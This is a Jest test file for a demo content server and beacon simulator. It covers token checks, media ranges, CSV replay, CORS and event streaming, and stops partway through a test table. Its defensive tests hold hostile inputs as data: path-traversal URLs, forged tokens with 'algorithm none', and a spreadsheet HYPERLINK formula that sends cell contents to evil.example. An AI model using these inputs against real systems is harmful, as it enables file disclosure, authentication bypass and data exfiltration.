/** @jest-environment node */
import { hmac } from '@noble/hashes/hmac.js';
import { sha256 } from '@noble/hashes/sha2.js';
import { rmSync, symlinkSync } from 'node:fs';
import { request as httpRequest, type IncomingHttpHeaders } from 'node:http';
import path from 'node:path';

import { readingsToCsv } from '../src/beacons/diagnostics/readingsCsv';
import { signToken } from '../src/services/token';
import type { ApiRoute } from './apiRoutes';
import { createDemoServer, type DemoServer, type DemoServerOptions } from './demoServer';
import { MAX_DEVICE_WATCHERS } from './deviceWatchers';
import { HttpError } from './httpError';
import { buildTestSite, testMediaFiles, testSite, writeTestMedia } from './testSite.fixture';

/**
 * The same key signs the tokens and is given to the servers, so a token is refused for the one
 * thing a test changes about it.
 */
const KEY = 'demo-key-not-real!';
const TENANT = 'tessaro';
const GOOD_TOKEN = signToken({ tenant: TENANT }, KEY);
const AUTH = { 'Authorization-Mobile': `Bearer ${GOOD_TOKEN}` };

/**
 * `json` parses only when called, so the same helper can fetch images and HTML without failing on
 * them.
 */
interface Answer {
  status: number;
  headers: IncomingHttpHeaders;
  body: Buffer;
  json: () => unknown;
}

// node:http rather than fetch: fetch would normalise "/media/../x" before sending it.
function send(
  origin: string,
  method: string,
  target: string,
  { headers = {}, body }: { headers?: Record<string, string>; body?: string } = {},
): Promise<Answer> {
  const { hostname, port } = new URL(origin);
  return new Promise((resolve, reject) => {
    // `agent: false` gives each request a connection of its own, so no pooled socket is shared
    // between tests or kept for a server that has closed.
    const req = httpRequest(
      { hostname, port, method, path: target, headers, agent: false },
      (res) => {
        // The chunks stay buffers until they are joined: media is binary, and a UTF-8 character
        // may be split between two chunks.
        const chunks: Buffer[] = [];
        res.on('data', (chunk: Buffer) => chunks.push(chunk));
        res.on('end', () => {
          const bytes = Buffer.concat(chunks);
          resolve({
            status: res.statusCode ?? 0,
            headers: res.headers,
            body: bytes,
            json: () => JSON.parse(bytes.toString('utf8')),
          });
        });
      },
    );
    // Only a failed connection rejects. An HTTP error status resolves like any other answer, so
    // the tests can check it.
    req.on('error', reject);
    // Passing the whole body to `end` lets Node declare its Content-Length. A test that sets
    // Transfer-Encoding to chunked sends the same body without a declared length.
    req.end(body);
  });
}

function base64Url(text: string | Uint8Array): string {
  return Buffer.from(text).toString('base64url');
}

/** A token with the given header, signed HS256 with the right key, so only the header is wrong. */
function tokenWithHeader(header: object): string {
  const input = `${base64Url(JSON.stringify(header))}.${base64Url(JSON.stringify({ tenant: TENANT }))}`;
  // The signature covers the encoded header and payload joined by a dot, so it fits even where the
  // header names another algorithm.
  return `${input}.${base64Url(hmac(sha256, new TextEncoder().encode(KEY), new TextEncoder().encode(input)))}`;
}

/**
 * Keeps the header and signature but swaps the payload between them, so the signature no longer
 * belongs to what it is sent with.
 */
function withOtherPayload(token: string): string {
  const [header, , signature] = token.split('.');
  return `${header}.${base64Url(JSON.stringify({ tenant: 'other' }))}.${signature}`;
}

const { root, mediaDir, outsideFile } = writeTestMedia();
// The link has an ordinary name inside the media folder but leads to a file elsewhere, so looking
// at the requested name alone would not be enough to refuse it.
symlinkSync(outsideFile, path.join(mediaDir, 'link.jpg'));

/**
 * The overrides are spread last, so a test can replace any of the defaults. The caller must close
 * the server it gets.
 */
async function startServer(
  overrides: Partial<DemoServerOptions> = {},
): Promise<{ server: DemoServer; url: string }> {
  const server = createDemoServer({
    signingKey: KEY,
    site: testSite,
    mediaDir,
    quiet: true,
    ...overrides,
  });
  // Port 0 lets the system pick a free port, so the real address is known only from what `listen`
  // returns.
  const { url } = await server.listen(0, '127.0.0.1');
  return { server, url };
}

/**
 * The server shared by the tests that need no options of their own. Its devices and its outage
 * switch outlive a single request, so they are reset before each test.
 */
let server: DemoServer;
let url: string;

beforeAll(async () => {
  ({ server, url } = await startServer());
});

afterAll(async () => {
  // The server is closed first, so the media folder is not removed while it may still be read.
  await server.close();
  rmSync(root, { recursive: true, force: true });
});

beforeEach(async () => {
  // Setting the devices by hand also ends a replay that a test left running.
  await send(url, 'PUT', '/simulator/devices', { body: '{"beacons":[]}' });
  // Without this, a test that fails during an outage would leave the API answering 503 to the
  // tests after it.
  await send(url, 'PUT', '/simulator/outage', { body: '{"down":false}' });
});

/** The fixture as the app must receive it: only the "/media/" URLs made absolute. */
function expectedBundle(origin: string): Record<string, unknown> {
  // The origin must come without a trailing slash, since the slash before "media" is added here.
  return buildTestSite((name) => `${origin}/media/${name}`);
}

describe('the request token', () => {
  // Each row spoils one thing about a good header. The "algorithm none" row cuts off the signature
  // but keeps the last dot, so the token still has three parts, the last one empty.
  it.each([
    ['no header', {}],
    ['another scheme', { 'Authorization-Mobile': `Basic ${GOOD_TOKEN}` }],
    ['the token without its scheme', { 'Authorization-Mobile': GOOD_TOKEN }],
    ['an empty bearer token', { 'Authorization-Mobile': 'Bearer ' }],
    ['the token under another header', { Authorization: `Bearer ${GOOD_TOKEN}` }],
    [
      'another key',
      { 'Authorization-Mobile': `Bearer ${signToken({ tenant: TENANT }, 'another-key-000000')}` },
    ],
    ['a changed payload', { 'Authorization-Mobile': `Bearer ${withOtherPayload(GOOD_TOKEN)}` }],
    [
      'another tenant',
      { 'Authorization-Mobile': `Bearer ${signToken({ tenant: 'elsewhere' }, KEY)}` },
    ],
    [
      'algorithm none',
      { 'Authorization-Mobile': `Bearer ${GOOD_TOKEN.split('.').slice(0, 2).join('.')}.` },
    ],
    [
      'another algorithm',
      { 'Authorization-Mobile': `Bearer ${tokenWithHeader({ alg: 'HS512', typ: 'JWT' })}` },
    ],
  ])('is refused with 401 and no content: %s', async (_, headers) => {
    // "/api/nowhere" fits no route, yet it must answer 401 and not 404: the token is checked
    // before the path, so a caller without one cannot find out which paths exist.
    for (const target of ['/api/offline-data', '/api/app-settings', '/api/nowhere']) {
      const answer = await send(url, 'GET', target, { headers });
      expect(answer.status).toBe(401);
      expect(Object.keys(answer.json() as object)).toEqual(['error']);
      // "Bronze bell" is the title of a POI in the test site, so finding it would mean that
      // content had leaked into the refusal.
      expect(answer.body.toString()).not.toContain('Bronze bell');
    }
  });

  it('is checked against the tenant the server was given', async () => {
    const other = await startServer({ tenant: 'elsewhere' });
    try {
      // The signature is good here, since both servers have the same key. Only the tenant in the
      // payload differs from the one this server was given.
      expect((await send(other.url, 'GET', '/api/app-settings', { headers: AUTH })).status).toBe(
        401,
      );
      const theirs = {
        'Authorization-Mobile': `Bearer ${signToken({ tenant: 'elsewhere' }, KEY)}`,
      };
      expect((await send(other.url, 'GET', '/api/app-settings', { headers: theirs })).status).toBe(
        200,
      );
    } finally {
      // Closed in `finally`, so that a failed expectation does not leave a listening server behind
      // to keep Jest from exiting.
      await other.server.close();
    }
  });

  it('is needed to create a server at all', () => {
    // The error comes from creating the server, before anything listens, and it names the option
    // at fault.
    expect(() => createDemoServer({ signingKey: '', site: testSite, mediaDir })).toThrow(
      /signingKey/,
    );
  });
});

describe('the content API', () => {
  // The rows are built while the file loads, before `url` is set. They therefore carry a function
  // that picks the expected member, and the bundle itself is built inside the test.
  it.each([
    ['/api/app-settings', (site: Record<string, unknown>) => site['app-settings']],
    ['/api/point-of-interests/languages', (site: Record<string, unknown>) => site.languages],
    ['/api/offline-data', (site: Record<string, unknown>) => site],
  ])('answers %s whole, with media URLs absolute', async (target, pick) => {
    const answer = await send(url, 'GET', target, { headers: AUTH });
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toMatch(/^application\/json/);
    expect(answer.json()).toEqual(pick(expectedBundle(url)));
  });

  it('writes media URLs under the public URL when one is given', async () => {
    // The public URL is given with a trailing slash and expected without one, so that joining it
    // to "/media/" does not double the slash. The request itself still goes to the address the
    // server listens on.
    const other = await startServer({ publicUrl: 'http://guide-demo.test:9000/' });
    try {
      const answer = await send(other.url, 'GET', '/api/offline-data', { headers: AUTH });
      expect(answer.json()).toEqual(expectedBundle('http://guide-demo.test:9000'));
    } finally {
      await other.server.close();
    }
  });

  // A known path asked with the wrong method answers 405, while a path that fits no route answers
  // 404.
  it.each([
    ['an unknown path', 'GET', '/api/exhibits', 404],
    ['a path below a known one', 'GET', '/api/app-settings/1', 404],
    ['another method', 'PUT', '/api/app-settings', 405],
  ])('answers %s with a JSON error', async (_, method, target, status) => {
    const answer = await send(url, method, target, { headers: AUTH });
    expect(answer.status).toBe(status);
    expect(answer.json()).toEqual({ error: expect.any(String) });
  });

  it('answers a failing handler with its error and keeps serving', async () => {
    // These routes take the place of the usual ones, so that a failure can be provoked. Parsing
    // "{" throws a plain SyntaxError, which carries no status and must become a 500; the HttpError
    // brings its own message for the client.
    const routes: ApiRoute[] = [
      { method: 'GET', path: '/broken', handle: () => JSON.parse('{') },
      {
        method: 'GET',
        path: '/teapot',
        handle: () => {
          throw new HttpError(418, 'No tea.');
        },
      },
      { method: 'GET', path: '/things/:id', handle: ({ params, query }) => ({ params, query }) },
    ];
    const other = await startServer({ routes });
    try {
      const broken = await send(other.url, 'GET', '/api/broken', { headers: AUTH });
      expect(broken.status).toBe(500);
      expect(broken.json()).toEqual({ error: expect.any(String) });
      // This answer comes from the same server after the 500, which shows that a throwing handler
      // does not bring it down.
      expect((await send(other.url, 'GET', '/api/teapot', { headers: AUTH })).json()).toEqual({
        error: 'No tea.',
      });
      const echo = await send(
        other.url,
        'GET',
        '/api/things/a%20b?language=EN&deviceIdList%5B0%5D=x&deviceIdList%5B1%5D=y',
        { headers: AUTH },
      );
      // The path value arrives decoded, with "%20" as a space, and the indexed query members
      // arrive as one list in index order.
      expect(echo.json()).toEqual({
        params: { id: 'a b' },
        query: { language: 'EN', deviceIdList: ['x', 'y'] },
      });
    } finally {
      await other.server.close();
    }
  });
});

describe('media files', () => {
  it.each([
    ['bell.jpg', 'image/jpeg'],
    ['logo.png', 'image/png'],
    ['bell-en.mp3', 'audio/mpeg'],
    ['bell-en.vtt', 'text/vtt; charset=utf-8'],
  ])('serves %s without a token as %s', async (name, type) => {
    const answer = await send(url, 'GET', `/media/${name}`);
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toBe(type);
    expect(answer.headers['accept-ranges']).toBe('bytes');
    // A name the fixture does not know would be compared with the text "undefined" and fail here,
    // before the fallback to an empty buffer below could matter.
    expect(answer.headers['content-length']).toBe(String(testMediaFiles[name]?.length));
    expect(answer.body.equals(testMediaFiles[name] ?? Buffer.alloc(0))).toBe(true);
  });

  // The file has 1000 bytes, numbered 0 to 999. "bytes=-5" asks for the last five, 995 to 999, and
  // an end past the file, as in "995-5000", is cut back to 999.
  it.each([
    ['bytes=0-9', 0, 9],
    ['bytes=990-', 990, 999],
    ['bytes=-5', 995, 999],
    ['bytes=995-5000', 995, 999],
  ])('answers the range %s with 206 and exactly those bytes', async (range, start, end) => {
    const answer = await send(url, 'GET', '/media/bell.jpg', { headers: { Range: range } });
    const whole = testMediaFiles['bell.jpg'] ?? Buffer.alloc(0);
    expect(answer.status).toBe(206);
    expect(answer.headers['content-range']).toBe(`bytes ${start}-${end}/1000`);
    // Both ends of a range are included, so 0-9 is ten bytes. `subarray` leaves its end out, hence
    // the `end + 1` in the comparison below.
    expect(answer.headers['content-length']).toBe(String(end - start + 1));
    expect(answer.body.equals(whole.subarray(start, end + 1))).toBe(true);
  });

  it('answers a range past the end with 416', async () => {
    const answer = await send(url, 'GET', '/media/bell.jpg', { headers: { Range: 'bytes=1000-' } });
    // Byte 1000 is one past the last, 999, so there is nothing to send. The asterisk stands in
    // place of a range, and the size tells the client what it may ask for.
    expect(answer.status).toBe(416);
    expect(answer.headers['content-range']).toBe('bytes */1000');
  });

  // Some of these leave the folder only after decoding: "%2F" is a slash, "%2e" a dot and "%5C" a
  // backslash, which separates folders on Windows. "nested/../bell.jpg" is refused although it
  // would resolve to a file that is served under its plain name. The last one cannot be decoded at
  // all and still gets a 404, so the status does not tell one reason from another.
  it.each([
    '/media/../secret.txt',
    '/media/..%2Fsecret.txt',
    '/media/%2e%2e%2fsecret.txt',
    '/media/..%5Csecret.txt',
    '/media/nested/../bell.jpg',
    '/media/%2Fetc%2Fhostname',
    '/media/link.jpg',
    '/media/nested',
    '/media/missing.jpg',
    '/media/.hidden.jpg',
    '/media/..',
    '/media/',
    '/media/%E0%A4%A',
  ])('refuses %s with 404', async (target) => {
    const answer = await send(url, 'GET', target);
    expect(answer.status).toBe(404);
    expect(answer.json()).toEqual({ error: expect.any(String) });
  });
});

/**
 * The 70,000 characters of the id alone exceed 64 KB, which is 65,536 bytes. The body is otherwise
 * valid, so its size is the only reason to refuse it.
 */
const OVERSIZED_BODY = JSON.stringify({ beacons: [{ uniqueId: 'x'.repeat(70_000), rssi: -60 }] });

describe('the beacon simulator', () => {
  it('hears nothing at first, then what the last PUT said', async () => {
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual({ beacons: [] });
    const two = {
      beacons: [
        { uniqueId: 'bLk3', rssi: -60 },
        { uniqueId: 'Grp-7x', rssi: -75.5 },
      ],
    };
    const put = await send(url, 'PUT', '/simulator/devices', { body: JSON.stringify(two) });
    expect(put.status).toBe(200);
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual(two);
    // The second list replaces the first as a whole: bLk3 and Grp-7x must be gone, not merged with
    // spare9.
    const one = { beacons: [{ uniqueId: 'spare9', rssi: -30 }] };
    await send(url, 'PUT', '/simulator/devices', { body: JSON.stringify(one) });
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual(one);
  });

  // "1e999" is valid JSON, but it overflows to Infinity when parsed, so checking for a number is
  // not enough. In the last row no length is declared, so the excess can be noticed only while the
  // body is being read.
  it.each<[string, string, Record<string, string>?]>([
    ['invalid JSON', '{"beacons": ['],
    ['an empty body', ''],
    ['a list instead of an object', '[]'],
    ['no beacons member', '{}'],
    ['beacons that are not a list', '{"beacons":{"uniqueId":"bLk3","rssi":-60}}'],
    ['an entry that is not an object', '{"beacons":["bLk3"]}'],
    ['an empty uniqueId', '{"beacons":[{"uniqueId":"","rssi":-60}]}'],
    ['a numeric uniqueId', '{"beacons":[{"uniqueId":7,"rssi":-60}]}'],
    ['an rssi given as text', '{"beacons":[{"uniqueId":"bLk3","rssi":"-60"}]}'],
    ['a missing rssi', '{"beacons":[{"uniqueId":"bLk3"}]}'],
    ['an infinite rssi', '{"beacons":[{"uniqueId":"bLk3","rssi":1e999}]}'],
    ['a body over 64 KB', OVERSIZED_BODY],
    ['a body over 64 KB sent in chunks', OVERSIZED_BODY, { 'Transfer-Encoding': 'chunked' }],
  ])('refuses %s with 400 and keeps the devices', async (_, body, headers = {}) => {
    // A list that is not empty is set first, so that a refused body which had cleared or partly
    // replaced the devices would be noticed at the end.
    const before = { beacons: [{ uniqueId: 'bLk3', rssi: -50 }] };
    await send(url, 'PUT', '/simulator/devices', { body: JSON.stringify(before) });
    const answer = await send(url, 'PUT', '/simulator/devices', { body, headers });
    expect(answer.status).toBe(400);
    expect(answer.json()).toEqual({ error: expect.any(String) });
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual(before);
  });

  it('offers a page listing every beacon with what it stands for', async () => {
    const answer = await send(url, 'GET', '/simulator');
    const html = answer.body.toString();
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toMatch(/^text\/html/);
    // `[\s\S]*` also crosses line breaks, which a dot would not. It shows only that the label
    // comes somewhere after the id, not that both are in the same row.
    expect(html).toMatch(/data-unique-id="bLk3"[\s\S]*POI: Bronze bell/);
    // The group's title contains "&" and "<charts>". Both must arrive escaped, so that the browser
    // shows them as text and does not read a tag.
    expect(html).toMatch(/data-unique-id="Grp-7x"[\s\S]*Group: Maps &#38; &#60;charts&#62;/);
    expect(html).toContain('data-unique-id="spare9"');
    expect(html).not.toContain('<charts>');
    for (const id of ['bLk3', 'Grp-7x', 'spare9']) {
      expect(html).toContain(`aria-label="Heard: ${id}"`);
      expect(html).toContain(`aria-label="RSSI of ${id} (dBm)"`);
    }
    expect(html).toContain('id="outage"');
  });

  it('shows for each beacon the windows of the POIs its lookup answers with', async () => {
    const html = (await send(url, 'GET', '/simulator')).body.toString();
    // Cuts the page at the first place the id occurs and stops at the next closing row tag, so an
    // expectation cannot be met by another beacon's row. An id that is not on the page gives an
    // empty text: `indexOf` returns -1, the slice keeps only the last character, and the pattern
    // finds nothing in it.
    const rowOf = (id: string) =>
      /^[\s\S]*?<\/tr>/.exec(html.slice(html.indexOf(`data-unique-id="${id}"`)))?.[0] ?? '';
    expect(rowOf('bLk3')).toContain('data-min="-90" data-max="-40">Bronze bell: -90 to -40 dBm');
    // A group beacon stands for every POI of its group; this one has no English title.
    expect(rowOf('Grp-7x')).toContain('data-min="-100" data-max="-20">POI 11: -100 to -20 dBm');
    expect(rowOf('spare9')).toContain('<td>None</td>');
    expect(html).toContain('<label for="replay-file">Recording (CSV)</label>');
  });
});

describe('the replay of a recording', () => {
  // The first two readings share a timestamp and the third follows 1000 ms later, so the opening
  // step of the replay sets two devices at once. The lines end in CR LF, which the reader has to
  // accept.
  const CSV = [
    'timestamp,time,uniqueId,rssi',
    '1798104605000,2026-12-24T09:30:05.000Z,bLk3,-61',
    '1798104605000,2026-12-24T09:30:05.000Z,Grp-7x,-80',
    '1798104606000,2026-12-24T09:30:06.000Z,bLk3,-63',
  ].join('\r\n');

  afterEach(async () => {
    // A replay goes on by itself after the request that started it, so it is stopped here before
    // it can set devices outside its own test.
    await send(url, 'PUT', '/simulator/replay/stop');
  });

  it('starts at once with the first readings and tells how far it has got', async () => {
    const started = await send(url, 'PUT', '/simulator/replay', {
      headers: { 'Content-Type': 'text/csv' },
      body: CSV,
    });
    expect(started.status).toBe(200);
    expect(started.json()).toMatchObject({ playing: true, readings: 3, devices: 2, position: 1 });
    // Read without any waiting: the first readings must be in place by the time the PUT has been
    // answered.
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual({
      beacons: [
        { uniqueId: 'bLk3', rssi: -61 },
        { uniqueId: 'Grp-7x', rssi: -80 },
      ],
    });
    // The readings span only 1000 ms, so a duration of 2500 includes 1500 ms after the last of
    // them.
    expect((await send(url, 'GET', '/simulator/replay')).json()).toMatchObject({
      playing: true,
      durationMs: 2500,
    });
  });

  it.each([
    ['stopped', () => send(url, 'PUT', '/simulator/replay/stop')],
    [
      'taken over by a change of the devices',
      () => send(url, 'PUT', '/simulator/devices', { body: '{"beacons":[]}' }),
    ],
  ])('ends when %s', async (_, end) => {
    // Both endings are requests that must succeed themselves. A list set by hand has to end the
    // replay, or its next step would overwrite that list.
    await send(url, 'PUT', '/simulator/replay', { body: CSV });
    expect((await end()).status).toBe(200);
    expect((await send(url, 'GET', '/simulator/replay')).json()).toMatchObject({ playing: false });
  });

  // The row number in the message counts the header as row 1, so the first reading is row 2, as a
  // spreadsheet would number it.
  it.each([
    ['a file without the columns', 'when,who\n1,a\n', /header row/],
    ['a row it cannot read', 'timestamp,uniqueId,rssi\n1,bLk3,loud\n', /Row 2: rssi/],
  ])('refuses %s with 400 and leaves the devices', async (_, body, message) => {
    const before = { beacons: [{ uniqueId: 'bLk3', rssi: -50 }] };
    await send(url, 'PUT', '/simulator/devices', { body: JSON.stringify(before) });
    const answer = await send(url, 'PUT', '/simulator/replay', { body });
    expect(answer.status).toBe(400);
    expect((answer.json() as { error: string }).error).toMatch(message);
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual(before);
  });
});

describe('the bounds of a replay', () => {
  const header = 'timestamp,uniqueId,rssi';
  // Makes one reading per millisecond with the device ids taken in turn. `rows(2001, 2001)` names
  // d0 to d2000 once each, one device over the limit but far below the limit on readings;
  // `rows(200_001, 5)` is one reading over with only five devices. Each case thus breaks a single
  // bound.
  const rows = (count: number, devices: number) =>
    Array.from({ length: count }, (_, index) => `${1798104605000 + index},d${index % devices},-60`);

  afterEach(async () => {
    await send(url, 'PUT', '/simulator/replay/stop');
  });

  // The bodies are functions, so the text of some four megabytes is built only when its test runs.
  // 413 stands for too much data, 400 for data that makes no sense: a time in seconds has ten
  // digits where milliseconds have thirteen, and the last two timestamps are 172,800,000 ms apart,
  // which is two days.
  it.each<[string, number, () => string, RegExp]>([
    [
      'more readings than a recording holds',
      413,
      () => [header, ...rows(200_001, 5)].join('\n'),
      /200000/,
    ],
    [
      'more devices than it replays',
      413,
      () => [header, ...rows(2001, 2001)].join('\n'),
      /2000 devices/,
    ],
    ['a time in seconds', 400, () => `${header}\n1798104605,bLk3,-60\n`, /milliseconds/],
    [
      'a jump of two days',
      400,
      () => `${header}\n1798104605000,bLk3,-60\n1798277405000,bLk3,-60\n`,
      /more than a day/,
    ],
  ])('refuses %s with %i and plays nothing', async (_, status, body, message) => {
    const answer = await send(url, 'PUT', '/simulator/replay', { body: body() });
    expect(answer.status).toBe(status);
    expect((answer.json() as { error: string }).error).toMatch(message);
    expect((await send(url, 'GET', '/simulator/replay')).json()).toMatchObject({ playing: false });
    // The devices were emptied before the test, so any entry here would come from a recording that
    // had been refused.
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual({ beacons: [] });
  });

  it('replays the device ids of an exported file as they were heard', async () => {
    // The first four start with a character that a spreadsheet takes for the beginning of a
    // formula, and the first also holds quotes and a comma, which have a meaning in CSV. Whatever
    // the export does to such cells, the replay must undo it exactly. The last id begins with an
    // apostrophe of its own and must keep it.
    const ids = [
      '=HYPERLINK("http://evil.example/?x="&A1,"open")',
      '+1+1',
      '@SUM(1+1)',
      '-2+3',
      "'quoted",
    ];
    // All readings share one timestamp, so they are heard together in the first step and can be
    // read at once. The falling rssi ties each id to its own reading.
    const body = readingsToCsv(
      ids.map((uniqueId, index) => ({ timestamp: 1798104605000, uniqueId, rssi: -60 - index })),
    );
    expect((await send(url, 'PUT', '/simulator/replay', { body })).status).toBe(200);
    expect((await send(url, 'GET', '/simulator/devices')).json()).toEqual({
      beacons: ids.map((uniqueId, index) => ({ uniqueId, rssi: -60 - index })),
    });
  });
});

describe('the outage switch', () => {
  it('makes API and media answer 503 until lifted, while the simulator keeps working', async () => {
    const down = await send(url, 'PUT', '/simulator/outage', { body: '{"down":true}' });
    expect(down.json()).toEqual({ down: true });
    expect((await send(url, 'GET', '/simulator/outage')).json()).toEqual({ down: true });
    for (const target of ['/api/app-settings', '/api/offline-data', '/media/bell.jpg']) {
      // The token is valid, so a 503 cannot be mistaken for a refusal of the token.
      const answer = await send(url, 'GET', target, { headers: AUTH });
      expect(answer.status).toBe(503);
      expect(answer.json()).toEqual({ error: expect.any(String) });
    }
    // The simulator has to stay reachable during an outage, since the switch that ends the outage
    // is part of it.
    expect((await send(url, 'GET', '/simulator/devices')).status).toBe(200);
    expect((await send(url, 'GET', '/simulator')).status).toBe(200);

    await send(url, 'PUT', '/simulator/outage', { body: '{"down":false}' });
    expect((await send(url, 'GET', '/api/app-settings', { headers: AUTH })).status).toBe(200);
    expect((await send(url, 'GET', '/media/bell.jpg')).status).toBe(200);
  });

  it.each(['{}', '{"down":"true"}', '{"down":1}', 'true', 'null', '{"down":'])(
    'refuses the body %s with 400',
    async (body) => {
      // The outage is switched on first, so that a refused body which was still read as "not down"
      // would show up as an outage lifted. Only a JSON boolean counts: the text "true" and the
      // number 1 are not converted.
      await send(url, 'PUT', '/simulator/outage', { body: '{"down":true}' });
      const answer = await send(url, 'PUT', '/simulator/outage', { body });
      expect(answer.status).toBe(400);
      expect((await send(url, 'GET', '/simulator/outage')).json()).toEqual({ down: true });
    },
  );
});

describe('cross-origin use', () => {
  it.each(['/api/app-settings', '/media/bell.jpg', '/simulator/devices', '/anything'])(
    'answers the preflight of %s',
    async (target) => {
      // A browser sends a preflight without the token, so even the API paths must answer it before
      // any token check. "/anything" fits no route and is answered all the same.
      const answer = await send(url, 'OPTIONS', target, {
        headers: {
          Origin: 'http://127.0.0.1:8081',
          'Access-Control-Request-Method': 'PUT',
          'Access-Control-Request-Headers': 'authorization-mobile, content-type',
        },
      });
      expect(answer.status).toBe(204);
      expect(answer.headers['access-control-allow-origin']).toBe('*');
      expect(answer.headers['access-control-allow-methods']).toBe('GET, PUT, OPTIONS');
      // Authorization-Mobile is not a header that browsers let through by themselves. Unless it is
      // listed here, the web app's requests to the API would never be sent.
      expect(answer.headers['access-control-allow-headers']).toBe(
        'Authorization-Mobile, Content-Type',
      );
    },
  );

  // The refusals need the header as much as the successes do: without it a browser hides the
  // status and the body from the page, which would see nothing but a failed request.
  it.each([
    ['GET', '/api/app-settings', AUTH, undefined, 200],
    ['GET', '/api/app-settings', {}, undefined, 401],
    ['GET', '/media/bell.jpg', {}, undefined, 200],
    ['GET', '/media/missing.jpg', {}, undefined, 404],
    ['PUT', '/simulator/devices', {}, 'nope', 400],
    ['GET', '/', {}, undefined, 404],
  ])('allows any origin on %s %s (%#)', async (method, target, headers, body, status) => {
    const answer = await send(url, method, target, { headers, body });
    expect(answer.status).toBe(status);
    expect(answer.headers['access-control-allow-origin']).toBe('*');
  });
});

describe('the simulator pushing its changes', () => {
  /** Opens the event stream and collects each event's data as it arrives. */
  function watch(origin: string): Promise<{ events: unknown[]; next: () => Promise<unknown> }> {
    const { hostname, port } = new URL(origin);
    return new Promise((resolve, reject) => {
      // `events` keeps what arrived before anyone asked, `waiting` the callers that asked before
      // anything arrived. An event goes to the longest waiting caller first and is stored only
      // when there is none, so at most one of the two lists has entries at any time.
      const events: unknown[] = [];
      const waiting: ((event: unknown) => void)[] = [];
      let buffered = '';
      const req = httpRequest(
        { hostname, port, path: '/simulator/events', agent: false },
        (res) => {
          expect(res.statusCode).toBe(200);
          expect(res.headers['content-type']).toMatch(/^text\/event-stream/);
          res.setEncoding('utf8');
          res.on('data', (chunk: string) => {
            // Chunks do not follow the limits of events: one may carry half an event or several.
            // The text is collected, cut at each blank line, which ends an event, and the rest is
            // kept for the next chunk.
            buffered += chunk;
            let end = buffered.indexOf('\n\n');
            while (end >= 0) {
              const event: unknown = JSON.parse(buffered.slice(0, end).replace(/^data: /, ''));
              buffered = buffered.slice(end + 2);
              const waiter = waiting.shift();
              if (waiter) waiter(event);
              else events.push(event);
              end = buffered.indexOf('\n\n');
            }
          });
          // Resolves as soon as the response starts, before any event needs to have come; `next`
          // does the waiting.
          resolve({
            events,
            next: () =>
              events.length > 0
                ? Promise.resolve(events.shift())
                : new Promise((resolveEvent) => waiting.push(resolveEvent)),
          });
        },
      );
      req.on('error', reject);
      req.end();
    });
  }

  it('sends the devices heard at once, then every change as it is made', async () => {
    const before = { beacons: [{ uniqueId: 'bLk3', rssi: -50 }] };
    await send(url, 'PUT', '/simulator/devices', { body: JSON.stringify(before) });
    // The devices were set before this watcher came, so its first event shows that a new watcher
    // is sent the present state and does not have to wait for a change.
    const first = await watch(url);
    expect(await first.next()).toEqual(before);

    const second = await watch(url);
    // Only the new watcher gets this opening event. The first one would otherwise see the same
    // list twice, and its next expectation below would fail.
    expect(await second.next()).toEqual(before);
    const after = { beacons: [{ uniqueId: 'spare9', rssi: -70 }] };
    await send(url, 'PUT', '/simulator/devices', { body: JSON.stringify(after) });
    expect(await first.next()).toEqual(after);
    expect(await second.next()).toEqual(after);
    // A refused change is not sent.
    await send(url, 'PUT', '/simulator/devices', { body: '{"beacons":7}' });
    await send(url, 'PUT', '/simulator/devices', { body: '{"beacons":[]}' });
    // The refused change was made before this one, so had it been sent, it would arrive here
    // first. The order proves its absence without waiting for a timeout.
    expect(await first.next()).toEqual({ beacons: [] });
  });

  it('refuses one more watcher than it takes with 503, and takes one again once another left', async () => {
    // `watch` never closes its streams, so watchers from other tests may still be connected to the
    // shared server and count towards its limit. A server of its own starts from none.
    const own = await startServer();
    const { hostname, port } = new URL(own.url);
    // Resolves when the status is known and leaves the stream open, so that the watcher goes on
    // taking up a place until `close` is called.
    const open = () =>
      new Promise<{ status: number; close: () => void }>((resolve, reject) => {
        const req = httpRequest(
          { hostname, port, path: '/simulator/events', agent: false },
          (res) => resolve({ status: res.statusCode ?? 0, close: () => req.destroy() }),
        );
        // An error that follows the test's own `destroy` is expected and ignored; any other one
        // rejects.
        req.on('error', (error) => (req.destroyed ? undefined : reject(error)));
        req.end();
      });
    try {
      const watchers = [];
      // Opened one after the other, so each place is taken for certain before the next request and
      // the one after the loop is exactly one too many.
      for (let index = 0; index < MAX_DEVICE_WATCHERS; index++) watchers.push(await open());
      expect(watchers.every((watcher) => watcher.status === 200)).toBe(true);
      const refused = await send(own.url, 'GET', '/simulator/events');
      expect(refused.status).toBe(503);
      expect((refused.json() as { error: string }).error).toMatch(/Too many/);
      watchers[0]?.close();
      // The server notices the closed connection on its next turns; a new watcher then fits.
      let again = await open();
      // Each try that comes too early is answered with 503 and repeated. The bound of 100 turns a
      // place that is never freed into a failed expectation and not an endless loop.
      for (let tries = 0; again.status === 503 && tries < 100; tries++) again = await open();
      expect(again.status).toBe(200);
      [...watchers, again].forEach((watcher) => watcher.close());
    } finally {
      await own.server.close();
    }
  });

  it('sends what a replay sets, as it sets it', async () => {
    const watcher = await watch(url);
    // Takes the opening event off the queue, so that the next one can only come from the replay.
    expect(await watcher.next()).toEqual({ beacons: [] });
    await send(url, 'PUT', '/simulator/replay', {
      body: 'timestamp,uniqueId,rssi\n1798104605000,bLk3,-66\n',
    });
    expect(await watcher.next()).toEqual({ beacons: [{ uniqueId: 'bLk3', rssi: -66 }] });
    await send(url, 'PUT', '/simulator/replay/stop');
  });
});

describe('who may change the simulator', () => {
  const APP_ORIGIN = 'http://localhost:8081';
  let guarded: { server: DemoServer; url: string };
  let ownOrigin: string;

  beforeAll(async () => {
    guarded = await startServer({ appOrigins: [APP_ORIGIN] });
    // The port is known only once the server listens, so the rows below give their headers as
    // functions that run inside the test.
    ownOrigin = guarded.url;
  });

  afterAll(async () => {
    await guarded.server.close();
  });

  const DEVICES = JSON.stringify({ beacons: [{ uniqueId: 'bLk3', rssi: -60 }] });

  it.each<[string, number, () => Record<string, string>]>([
